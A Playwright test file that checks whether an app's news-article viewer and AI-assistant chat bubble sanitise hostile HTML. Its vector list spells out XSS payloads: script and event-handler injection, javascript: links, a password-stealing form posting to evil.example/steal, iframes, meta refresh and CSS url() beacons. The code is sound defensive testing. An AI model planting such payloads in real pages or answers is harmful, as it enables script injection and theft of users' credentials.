import { expect, test, type Locator, type Page } from './fixtures'
import { RETURNING, seed, settled, visiblePage, tabButton } from './helpers'

// Markup that the service (or whoever sits between it and the phone) might slip into an article or an answer.
// Each vector names the text a person would tap, if any.
const VECTORS: { name: string; html: string; tap?: string }[] = [
  { name: 'script', html: '<script>window.__hacked = "script"</script>' },
  {
    name: 'event attributes',
    html: '<img src="/static/img/aibg.png" onload="window.__hacked = \'onload\'"><p onclick="window.__hacked = \'onclick\'">tap the handler</p>',
    tap: 'tap the handler',
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:window.__hacked=\'js\'">tap the script link</a>',
    tap: 'tap the script link',
  },
  {
    name: 'data: link',
    html: '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">tap the data link</a>',
    tap: 'tap the data link',
  },
  {
    name: 'link to another site',
    html: '<a href="https://evil.example/away" target="_blank">tap the outside link</a>',
    tap: 'tap the outside link',
  },
  {
    name: 'SVG with script',
    html: '<svg onload="window.__hacked = \'svg\'"><script>window.__hacked = "svg script"</script></svg>',
  },
  {
    name: 'style',
    html: '<style>body, section.page-frame { background: rgb(255, 0, 0) !important } nav.tab-bar, .page-header { display: none !important }</style>',
  },
  {
    name: 'form',
    html: '<form action="https://evil.example/steal" method="post"><input type="password" name="pw" value="secret"><button type="submit">tap to submit</button></form>',
    tap: 'tap to submit',
  },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">' },
  { name: 'iframe', html: '<iframe src="https://evil.example/frame"></iframe>' },
  {
    name: 'object, embed, link and base',
    html: '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed"><link rel="stylesheet" href="https://evil.example/sheet.css"><base href="https://evil.example/">',
  },
  {
    name: 'CSS url() in a style attribute',
    html: '<p style="background-image: url(https://evil.example/pixel.png)">a background</p>',
  },
  {
    // Allowed by name, refused by value; Chromium also splits border-image into the longhands it checks.
    name: 'CSS url() in a list or border style',
    html:
      '<ul><li style="list-style-image: url(https://evil.example/bullet.png)">a bullet</li></ul>' +
      '<p style="border: 8px solid; border-image: url(https://evil.example/border.png) 30 stretch">a border</p>' +
      '<p style="border: 8px solid; border-image-source: image-set(\'https://evil.example/set.png\' 1x)">a set</p>',
  },
  {
    name: 'a layer over the whole app',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">tap the cover</div>',
    tap: 'tap the cover',
  },
]

const ARTICLE_HTML = VECTORS.map((v) => `<p>${v.name}</p><div>${v.html}</div>`).join('\n')
// Raw HTML passes through the markdown converter as it stands, one block per vector.
const ANSWER_MARKDOWN = VECTORS.map((v) => `${v.name}\n\n<div>${v.html}</div>`).join('\n\n')

const FORBIDDEN =
  'script, style, form, input, button, textarea, iframe, object, embed, link, meta, base, svg, [href], [onload], [onclick], ' +
  '[style*="url("], [style*="image-set"]'

const CSP_REPORT = /violates the following Content Security Policy directive/
test.use({ allowConsoleErrors: [CSP_REPORT] })

interface Watch {
  outside: string[]
  errors: string[]
  popups: number
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { outside: [], errors: [], popups: 0 }
  await page.route(/evil\.example/, async (route) => {
    seen.outside.push(route.request().url())
    await route.abort()
  })
  page.on('console', (message) => {
    // The security policy reports hostile markup as soon as the sanitiser parses it in its inert document:
    // that report is the second wall doing its job, not something that ran.
    if (message.type() === 'error' && !CSP_REPORT.test(message.text())) seen.errors.push(message.text())
  })
  page.on('pageerror', (error) => seen.errors.push(error.message))
  page.context().on('page', () => seen.popups++)
  return seen
}

async function appLooks(page: Page): Promise<{ background: string }> {
  return page.evaluate(() => ({ background: getComputedStyle(document.body).backgroundColor }))
}

/** The element on top at the centre of a box belongs to that box: nothing has been laid over it. */
async function onTop(page: Page, box: Locator): Promise<boolean> {
  return box.evaluate((el) => {
    const rect = el.getBoundingClientRect()
    const hit = document.elementFromPoint(rect.left + rect.width / 2, rect.top + rect.height / 2)
    return hit !== null && el.contains(hit)
  })
}

async function tapEverything(page: Page, container: Locator): Promise<void> {
  for (const vector of VECTORS) {
    if (!vector.tap) continue
    await container.getByText(vector.tap, { exact: true }).click()
  }
  // A navigation, a submit or a refresh that a tap set off has started by now.
  await settled(page)
}

async function expectUnharmed(
  page: Page,
  container: Locator,
  seen: Watch,
  url: string,
  before: { background: string },
) {
  expect(await page.evaluate(() => (window as { __hacked?: unknown }).__hacked)).toBeUndefined()
  expect(page.url()).toBe(url)
  expect(seen.popups).toBe(0)
  expect(seen.outside).toEqual([])
  expect(seen.errors).toEqual([])
  await expect(container.locator(FORBIDDEN)).toHaveCount(0)
  expect(await appLooks(page)).toEqual(before)
  // Nothing the markup says is positioned outside the flow of its own box.
  const placed = await container.evaluate(
    (root) =>
      Array.from(root.querySelectorAll('*')).filter((el) =>
        ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position),
      ).length,
  )
  expect(placed).toBe(0)
  // Every vector's label is still drawn: the content itself is kept.
  for (const vector of VECTORS) await expect(container.getByText(vector.name, { exact: true })).toBeVisible()
}

test('hostile markup in a news article runs nothing, goes nowhere and stays inside the article', async ({ page }) => {
  const seen = await watch(page)
  await page.route('**/apiv1/index/informationDetail**', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        code: 1,
        msg: '',
        data: { title: 'Hostile article', publish_time: '2026-12-30', content: ARTICLE_HTML },
      }),
    }),
  )
  await seed(page, RETURNING)
  await page.goto(`/?launch=${encodeURIComponent(JSON.stringify({ path: '/pageHome/newDetails?id=1' }))}`)
  const news = visiblePage(page)
  await expect(news).toHaveAttribute('data-route', 'pageHome/newDetails')
  const article = news.locator('.rich-text-viewer')
  await expect(article.getByText('tap the cover')).toBeVisible()
  const url = page.url()
  const before = await appLooks(page)
  await tapEverything(page, article)
  await expectUnharmed(page, article, seen, url, before)
  await expect(news.locator('.page-header .back')).toBeVisible()
  expect(await onTop(page, news.locator('.page-header .back'))).toBe(true)
})

test('hostile markup in an assistant answer runs nothing, goes nowhere and stays inside its bubble', async ({
  page,
}) => {
  const seen = await watch(page)
  await page.clock.install()
  await page.route('**/apiv1/openai/chatText', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ code: 1, msg: '', data: { content: ANSWER_MARKDOWN } }),
    }),
  )
  await seed(page, RETURNING)
  await page.goto('/')
  await expect(visiblePage(page)).toHaveAttribute('data-route', 'pages/index/index')
  await tabButton(page, 2).click()
  const ai = visiblePage(page)
  await expect(ai).toHaveAttribute('data-route', 'pages/ai/ai')
  const before = await appLooks(page)
  await ai.getByPlaceholder('请输入您的问题').fill('What is the rate?')
  await ai.getByRole('button', { name: '发送', exact: true }).click()
  await expect(ai.locator('.waiting')).toHaveCount(0)
  const answer = ai.locator('.bubble-row.ai').last()
  await expect(answer).toBeVisible()
  // Typed out a code unit per tick: every half-typed state is drawn on the way.
  await page.clock.runFor(ANSWER_MARKDOWN.length * 30 + 1000)
  await expect(answer.locator('.copy-button')).toBeVisible()
  const bubble = answer.locator('.rich')
  const url = page.url()
  await tapEverything(page, bubble)
  await expectUnharmed(page, bubble, seen, url, before)
  await expect(page.locator('nav.tab-bar')).toBeVisible()
  expect(await onTop(page, page.locator('nav.tab-bar'))).toBe(true)
  expect(await onTop(page, ai.locator('.input-bar'))).toBe(true)
})
